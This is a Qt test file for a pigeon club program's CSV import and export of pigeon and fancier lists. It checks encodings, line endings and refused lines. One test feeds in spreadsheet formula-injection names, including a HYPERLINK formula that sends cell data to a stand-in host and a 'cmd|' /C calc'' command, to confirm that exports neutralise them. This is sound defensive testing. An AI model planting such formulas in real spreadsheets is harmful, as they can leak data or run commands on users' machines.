// Lists to and from spreadsheet files: the CSV text itself, a pigeon list and the fancier
// list there and back, and the lines an import refuses (then it takes none).
#include "Fixtures.h"
#include "TestDatabase.h"
#include "linking/ListExchange.h"
#include "shell/Csv.h"
#include "shell/ListHistory.h"
#include "shell/ValueText.h"

#include <QRandomGenerator>
#include <QSqlQuery>
#include <QtTest>

namespace
{
// Each pigeon becomes one string of six trimmed fields joined by '|', ordered by band, so two
// lists compare equal whatever their insertion order and padding.
QStringList pigeonsOf(Database& db, int fancier)
{
    QSqlQuery q;
    db.select(q,
              "SELECT country, year, band, color, sex, elcode FROM pigeons WHERE fancier = ? ORDER "
              "BY band",
              {fancier});
    QStringList rows;
    while (q.next()) {
        QStringList row;
        for (int i = 0; i < 6; ++i)
            row << q.value(i).toString().trimmed();
        rows << row.join('|');
    }
    return rows;
}
} // namespace

class TestListExchange : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void csvThereAndBack_data();
    void csvThereAndBack();
    void csvAsSpreadsheetsWriteIt();
    void pigeonListThereAndBack();
    void pigeonLinesRefused();
    void fancierListThereAndBack();
    void aFileWithoutPigeonsEmptiesNothing_data();
    void aFileWithoutPigeonsEmptiesNothing();
    void whatIsWrittenReadsBackAsItWas();
    void spreadsheetEncodings_data();
    void spreadsheetEncodings();
    void formulasNeverRunInASpreadsheet();
    void hostileLinesAreRefusedByLine_data();
    void hostileLinesAreRefusedByLine();
};

void TestListExchange::csvThereAndBack_data()
{
    QTest::addColumn<QChar>("separator");
    QTest::newRow("comma") << QChar(',');
    QTest::newRow("semicolon") << QChar(';');
}

void TestListExchange::csvThereAndBack()
{
    QFETCH(QChar, separator);
    const QList<QStringList> rows = {
        {"Name", "City"},
        {"Peeters; Jan", "Ieper, West"},        // separators inside
        {"De \"Smid\"", " spaced "},            // quotes, spaces kept
        {"Özdemir Łukasz", "Zürich\nLine two"}, // non-ASCII, a line break
        {"", "only city"}};
    const QByteArray file = Csv::Write(rows, separator);
    // The file starts with the UTF-8 byte-order mark, and its lines end in CR LF.
    QVERIFY(file.startsWith("\xEF\xBB\xBF")); // spreadsheets see UTF-8
    QVERIFY(file.contains("\r\n"));
    QList<Csv::Row> back;
    QString error;
    QVERIFY2(Csv::Read(file, &back, &error), qPrintable(error));
    QCOMPARE(back.size(), rows.size());
    for (int i = 0; i < rows.size(); ++i)
        QCOMPARE(back.at(i).fields, rows.at(i));
    QCOMPARE(back.at(4).line, 6); // the quoted line break counts as a line
}

void TestListExchange::csvAsSpreadsheetsWriteIt()
{
    // No byte-order mark, a blank line, a trailing separator, and an unclosed quote.
    QList<Csv::Row> rows;
    QString error;
    QVERIFY(Csv::Read("a;b;c\n1;2;\n\n4;\"5;6\";7\n", &rows, &error));
    QCOMPARE(rows.size(), 3);
    QCOMPARE(rows.at(1).fields, QStringList({"1", "2", ""}));
    QCOMPARE(rows.at(2).fields, QStringList({"4", "5;6", "7"}));
    QCOMPARE(rows.at(2).line, 4);
    // An opening quote that is never closed fails the whole read, with "not closed" in the error.
    QVERIFY(!Csv::Read("a,b\n\"open,x\n", &rows, &error));
    QVERIFY(error.contains("not closed"));
    // Lines ended by CR alone, as some spreadsheets save them; a CR inside quotes stays.
    QVERIFY2(Csv::Read("a;b\r1;\"x\ry\"\r3;4\r", &rows, &error), qPrintable(error));
    QCOMPARE(rows.size(), 3);
    QCOMPARE(rows.at(1).fields, QStringList({"1", "x\ry"}));
    QCOMPARE(rows.at(2).fields, QStringList({"3", "4"}));
    QCOMPARE(rows.at(2).line, 4);
}

void TestListExchange::pigeonListThereAndBack()
{
    TestDatabase t;
    Database& db = t.db();
    AddFancier(db, 1, "11111111", "Aerts");
    // The second pigeon has a blank sex and chip and a colour with Ö; these test the round trip of
    // blank and non-ASCII values.
    QVERIFY(db.exec("INSERT INTO pigeons (fancier, country, year, band, color, sex, elcode) VALUES "
                    "(1, 'BE', '25', '0001234567', 'BLA', 'F', '0A0B0C0D'), (1, 'NL', '24', "
                    "'0000000042', 'R\u00D6D', ' ', ' ')"));
    const QStringList before = pigeonsOf(db, 1);
    QString error;
    const QByteArray file = ListExchange::PigeonListFile(db, 1, &error);
    QVERIFY2(!file.isEmpty(), qPrintable(error));
    QVERIFY(db.exec("DELETE FROM pigeons"));
    // The deleted list is rebuilt only from the exported file: it is checked first and then
    // replaced.
    const auto checked = ListExchange::CheckPigeonList(db, 1, file);
    QVERIFY2(checked.refused.isEmpty(), qPrintable(checked.refused.join('\n')));
    QVERIFY(ListExchange::ReplacePigeonList(db, 1, checked.rows));
    QCOMPARE(pigeonsOf(db, 1), before);
    // volring is country, year and band joined: "BE" + "25" + "0001234567" gives "BE250001234567".
    QCOMPARE(db.scalar("SELECT volring FROM pigeons WHERE elcode = '0A0B0C0D'").toString(),
             QString("BE250001234567"));
}

void TestListExchange::pigeonLinesRefused()
{
    TestDatabase t;
    Database& db = t.db();
    AddFancier(db, 1, "11111111", "Aerts");
    AddFancier(db, 2, "22222222", "Baert");
    // Fancier 2 already carries chip 0F0F0F0F, which the file's last line reuses.
    QVERIFY(db.exec("INSERT INTO pigeons (fancier, country, year, band, elcode) VALUES (1, 'BE', "
                    "'25', '0000000009', ' '), "
                    "(2, 'BE', '25', '0000000077', '0F0F0F0F')"));
    // Headers in another order and spelling; a short band completed; six bad lines.
    const QByteArray file = "Band;Country;Year;Color;Sex;Chip\n"
                            "123;be;25;bla;f;0a0b0c0d\n"
                            "124;BEL1;25;;;\n"        // country
                            "125;BE;2025;;;\n"        // year
                            "126;BE;25;BLAUW;;\n"     // colour
                            "127;BE;25;;M;\n"         // sex
                            "128;BE;25;;;XYZ\n"       // chip
                            "0000000123;BE;25;;;\n"   // band twice
                            "129;BE;25;;;0F0F0F0F\n"; // another fancier's chip
    // Only the first line passes: its lower-case country and chip are accepted, its band 123 is
    // padded to ten digits and its chip is upper-cased.
    const auto checked = ListExchange::CheckPigeonList(db, 1, file);
    QCOMPARE(checked.rows.size(), 1);
    QCOMPARE(checked.rows.constFirst().band, QString("0000000123"));
    QCOMPARE(checked.rows.constFirst().elcode, QString("0A0B0C0D"));
    // Seven lines are refused: country, year, colour, sex and chip each once, the repeated band
    // and the other fancier's chip.
    QCOMPARE(checked.refused.size(), 7);
    QVERIFY(checked.refused.at(0).startsWith("Line 3: the country"));
    QVERIFY2(checked.refused.contains(
                 "BE-25-0000000123 (line 8): the band is in the list twice (also BE-25-0000000123 "
                 "(line 2))."),
             qPrintable(checked.refused.join('\n')));
    QVERIFY2(
        checked.refused.contains(
            "BE-25-0000000129 (line 9): the El. band 0F0F0F0F is on pigeon BE-25-0000000077 of "
            "Baert already."),
        qPrintable(checked.refused.join('\n')));
    // Checking only reports; fancier 1 still has just the pigeon stored before it.
    QCOMPARE(pigeonsOf(db, 1).size(), 1); // checking stores nothing
}

void TestListExchange::fancierListThereAndBack()
{
    TestDatabase t;
    Database& db = t.db();
    AddFancier(db, 1, "11111111", "De \"Smid\"; Jan");
    AddFancier(db, 2, "22222222", "Özdemir", true, "Zürich, Oost");
    QString error;
    const QByteArray file = ListExchange::FancierListFile(db, &error);
    // Into another club: both come over as they were.
    TestDatabase other;
    // The export is checked against a second, empty club database, so nothing in it is taken as
    // already stored.
    const auto checked = ListExchange::CheckFancierList(other.db(), file);
    QVERIFY2(checked.refused.isEmpty(), qPrintable(checked.refused.join('\n')));
    QVERIFY(ListExchange::AddFanciers(other.db(), checked.rows));
    QCOMPARE(other.db().scalar("SELECT name FROM fanciers WHERE licence = '11111111'").toString(),
             QString("De \"Smid\"; Jan"));
    QCOMPARE(other.db().scalar("SELECT city FROM fanciers WHERE licence = '22222222'").toString(),
             QString("Zürich, Oost"));
    // Both imported fanciers are stored as active.
    QCOMPARE(other.db().scalar("SELECT count(*) FROM fanciers WHERE actief = ?", {true}).toInt(),
             2);
    // Again: both are stored already, and a bad licence: nothing is taken.
    const auto again = ListExchange::CheckFancierList(other.db(), file + "1234,Nobody\n");
    QCOMPARE(again.rows.size(), 0);
    QCOMPARE(again.refused.size(), 3);
    QVERIFY(again.refused.constLast().startsWith("Line 4: the licence \"1234\" is not 8 digits"));
}

void TestListExchange::aFileWithoutPigeonsEmptiesNothing_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<int>("pigeons"); // in the file
    QTest::newRow("lines ended by CR alone")
        << QByteArray("Country;Year;Band;Colour;Sex;El. band\rBE;25;7;;;0a0b0c0d\r"
                      "NL;24;8;;;\r")
        << 2;
    QTest::newRow("a header only") << QByteArray("Country;Year;Band;Colour;Sex;El. band\r\n") << 0;
    QTest::newRow("a header only, ended by CR") << QByteArray("Country;Year;Band\r") << 0;
}

void TestListExchange::aFileWithoutPigeonsEmptiesNothing()
{
    // A file that yields no pigeon never empties the stored list unasked.
    QFETCH(QByteArray, file);
    QFETCH(int, pigeons);
    TestDatabase t;
    Database& db = t.db();
    AddFancier(db, 1, "11111111", "Aerts");
    // Fancier 1 starts with one stored pigeon, which a file without pigeons must not remove.
    QVERIFY(db.exec("INSERT INTO pigeons (fancier, country, year, band, elcode) VALUES (1, 'FR', "
                    "'20', '0000000001', ' ')"));
    const auto checked = ListExchange::CheckPigeonList(db, 1, file);
    QCOMPARE(checked.rows.size(), pigeons);
    if (pigeons > 0) {
        QVERIFY2(checked.refused.isEmpty(), qPrintable(checked.refused.join('\n')));
        QCOMPARE(checked.rows.constFirst().elcode, QString("0A0B0C0D"));
        QVERIFY(ListExchange::ReplacePigeonList(db, 1, checked.rows));
        QCOMPARE(pigeonsOf(db, 1).size(), pigeons);
        return;
    }
    // No pigeon in the file is reported as a single refusal, and the stored list stays as it was.
    QCOMPARE(checked.refused.size(), 1);
    QVERIFY2(checked.refused.constFirst().startsWith("The file holds no pigeon"),
             qPrintable(checked.refused.constFirst()));
    QCOMPARE(pigeonsOf(db, 1).size(), 1);
    // Asked for, an empty list is what the file says.
    const auto asked = ListExchange::CheckPigeonList(db, 1, file, true);
    QVERIFY(asked.refused.isEmpty());
    QVERIFY(ListExchange::ReplacePigeonList(db, 1, asked.rows));
    QCOMPARE(pigeonsOf(db, 1).size(), 0);
}

void TestListExchange::whatIsWrittenReadsBackAsItWas()
{
    // Fields of every awkward character, 500 files of them: each reads back as written,
    // whichever separator wrote it (a tab in a name never makes a tab-separated header).
    const QString alphabet = QString::fromUtf8(" \t;,\"'=+-@\r\nabcXYZ09\u00e9\u0141");
    // A fixed seed makes every run produce the same 500 files.
    QRandomGenerator random(24);
    for (int round = 0; round < 500; ++round) {
        QList<QStringList> rows;
        const int columns = 1 + random.bounded(5);
        for (int r = 0; r < 1 + random.bounded(4); ++r) {
            QStringList row;
            for (int c = 0; c < columns; ++c) {
                QString field;
                // Each field has zero to six characters, so empty fields occur often.
                for (int i = random.bounded(7); i > 0; --i)
                    field += alphabet.at(random.bounded(alphabet.size()));
                row << field;
            }
            rows << row;
        }
        // Odd rounds are written with ';', even ones with ','.
        const QChar separator = round % 2 ? QChar(';') : QChar(',');
        QList<Csv::Row> back;
        QString error;
        QVERIFY2(Csv::Read(Csv::Write(rows, separator), &back, &error), qPrintable(error));
        // A row of one empty field is a blank line, which a reader skips.
        QList<QStringList> expected;
        for (const QStringList& row : rows) {
            // Only a row that is one empty field is dropped from the expectation; a row of several
            // empty fields still reads back.
            if (!(row.size() == 1 && row.constFirst().isEmpty()))
                expected << row;
        }
        QCOMPARE(back.size(), expected.size());
        for (int i = 0; i < expected.size(); ++i)
            QCOMPARE(back.at(i).fields, expected.at(i));
    }
}

void TestListExchange::spreadsheetEncodings_data()
{
    // The same fancier list as spreadsheets save it.
    const QString text =
        QString::fromUtf8("Licence;Name;City\r\n12345678;Jos\u00e9 Van D\u00fcrme;Li\u00e8ge\r\n");
    // Builds UTF-16 by hand from each code unit: little-endian puts the low byte first, so 'L'
    // (0x004C) becomes 4C 00, and the mark is FF FE for little-endian and FE FF for big-endian.
    auto utf16 = [&](bool little, bool mark) {
        QByteArray bytes =
            mark ? (little ? QByteArray("\xFF\xFE") : QByteArray("\xFE\xFF")) : QByteArray();
        for (const QChar c : text) {
            const char lo = char(c.unicode() & 0xFF), hi = char(c.unicode() >> 8);
            bytes.append(little ? lo : hi);
            bytes.append(little ? hi : lo);
        }
        return bytes;
    };
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<bool>("ansi");
    QTest::addColumn<QString>("said"); // empty: read as it went
    QTest::newRow("UTF-8 with its mark")
        << QByteArray("\xEF\xBB\xBF") + text.toUtf8() << false << "";
    QTest::newRow("UTF-8, lines ended by CR") << text.toUtf8().replace("\r\n", "\r") << false << "";
    QTest::newRow("UTF-16 little-endian with its mark") << utf16(true, true) << false << "";
    QTest::newRow("UTF-16 big-endian with its mark") << utf16(false, true) << false << "";
    QTest::newRow("UTF-16 little-endian without a mark") << utf16(true, false) << false << "";
    QTest::newRow("ANSI, not asked for") << text.toLatin1() << false << "Line 2 is not UTF-8 text";
    QTest::newRow("ANSI, read as ANSI") << text.toLatin1() << true << "";
    // Its mark says what a file is, also when ANSI was asked for.
    QTest::newRow("UTF-16 with its mark, ANSI asked") << utf16(true, true) << true << "";
    QTest::newRow("UTF-8 with its mark, ANSI asked")
        << QByteArray("\xEF\xBB\xBF") + text.toUtf8() << true << "";
}

void TestListExchange::spreadsheetEncodings()
{
    QFETCH(QByteArray, file);
    QFETCH(bool, ansi);
    QFETCH(QString, said);
    TestDatabase t;
    const auto checked = ListExchange::CheckFancierList(
        t.db(), file, ansi ? Csv::Encoding::Ansi : Csv::Encoding::Unicode);
    if (!said.isEmpty()) {
        QCOMPARE(checked.refused.size(), 1);
        QVERIFY2(checked.refused.constFirst().startsWith(said),
                 qPrintable(checked.refused.constFirst()));
        // The refusal suggests reading the file as ANSI.
        QVERIFY(checked.refused.constFirst().contains("read it as ANSI"));
        return;
    }
    QVERIFY2(checked.refused.isEmpty(), qPrintable(checked.refused.join('\n')));
    QCOMPARE(checked.rows.size(), 1);
    QCOMPARE(checked.rows.constFirst().name, QString::fromUtf8("Jos\u00e9 Van D\u00fcrme"));
    QCOMPARE(checked.rows.constFirst().city, QString::fromUtf8("Li\u00e8ge"));
}

void TestListExchange::formulasNeverRunInASpreadsheet()
{
    // A name a spreadsheet would run is written with an apostrophe in front, and a fancier
    // list imported and exported again gives it back as it was.
    TestDatabase t;
    Database& db = t.db();
    const QStringList names = {"=HYPERLINK(\"http://x/?\"&A1,\"click\")", "+SUM(1+1)",
                               "-2+3+cmd|' /C calc'!A0", "@SUM(A1)", "Plain Name"};
    QByteArray file = "Licence;Name\n";
    for (int i = 0; i < names.size(); ++i) {
        // Licences are "1000000" followed by the index: index 0 gives "10000000".
        QList<QStringList> line = {{QString("1000000%1").arg(i), names.at(i)}};
        // mid(3) drops the three bytes of the UTF-8 mark that each Write puts in front, so the
        // file has one header and no mark in the middle.
        file += Csv::Write(line, QChar(';')).mid(3);
    }
    const auto checked = ListExchange::CheckFancierList(db, file);
    QVERIFY2(checked.refused.isEmpty(), qPrintable(checked.refused.join('\n')));
    QVERIFY(ListExchange::AddFanciers(db, checked.rows));
    for (const QString& name : names)
        QCOMPARE(db.scalar("SELECT count(*) FROM fanciers WHERE name = ?", {name}).toInt(), 1);
    QString error;
    const QByteArray exported = ListExchange::FancierListFile(db, &error);
    // None of the first four names may appear unprotected at the start of a line, after a
    // separator, or right after an opening quote.
    for (const QString& name : names.mid(0, 4)) {
        QVERIFY2(!exported.contains(("\n" + name).toUtf8()) &&
                     !exported.contains((";" + name).toUtf8()) &&
                     !exported.contains((",\"" + name).toUtf8()),
                 qPrintable(name));
    }
    QVERIFY(exported.contains("'=HYPERLINK"));
    QVERIFY(exported.contains("'@SUM(A1)"));
    // Read back: as they were, without the apostrophe.
    QVERIFY(db.exec("DELETE FROM fanciers"));
    // Importing the export again gives each name back without the added apostrophe.
    const auto again = ListExchange::CheckFancierList(db, exported);
    QVERIFY2(again.refused.isEmpty(), qPrintable(again.refused.join('\n')));
    QStringList back;
    for (const ListExchange::Fancier& f : again.rows)
        back << f.name;
    for (const QString& name : names)
        QVERIFY2(back.contains(name), qPrintable(name));
}

void TestListExchange::hostileLinesAreRefusedByLine_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("said");
    QTest::addColumn<int>("longest"); // the longest refusal line allowed
    const QByteArray header = "Country;Year;Band;Colour;Sex;El. band\n";
    // The explicit size of 9 keeps the NUL byte; built from the char pointer alone, the array
    // would stop at the NUL.
    QTest::newRow("a NUL byte in a band") << header + QByteArray("BE;25;12\0", 9) + "34567;;;\n"
                                          << "Line 2: the Band holds a control character" << 200;
    QTest::newRow("a colour of a megabyte")
        << header + "BE;25;1;" + QByteArray(1 << 20, 'X') + ";;\n"
        << "Line 2: the colour \"XXXXXXXX" << 200;
    QByteArray many = header;
    // Five lines beyond ListExchange::MaxPigeons, so the count limit is reached.
    for (int i = 0; i < ListExchange::MaxPigeons + 5; ++i)
        many += "BE;25;" + QByteArray::number(i) + ";;;\n";
    QTest::newRow("more pigeons than a fancier has")
        << many << "a fancier's list has at most 10000 pigeons" << 200;
}

void TestListExchange::hostileLinesAreRefusedByLine()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, said);
    QFETCH(int, longest);
    TestDatabase t;
    AddFancier(t.db(), 1, "11111111", "Aerts");
    // In each row no pigeon is taken, and every refusal line stays within 200 characters however
    // long the offending value is.
    const auto checked = ListExchange::CheckPigeonList(t.db(), 1, file);
    QVERIFY(checked.rows.isEmpty());
    QVERIFY(!checked.refused.isEmpty());
    QVERIFY2(checked.refused.constFirst().contains(said),
             qPrintable(checked.refused.constFirst().left(300)));
    for (const QString& r : checked.refused)
        QVERIFY2(r.size() <= longest,
                 qPrintable(r.left(300))); // a value is cut, never repeated whole
}

// Runs the tests without creating a GUI application.
QTEST_GUILESS_MAIN(TestListExchange)
#include "tst_listexchange.moc"
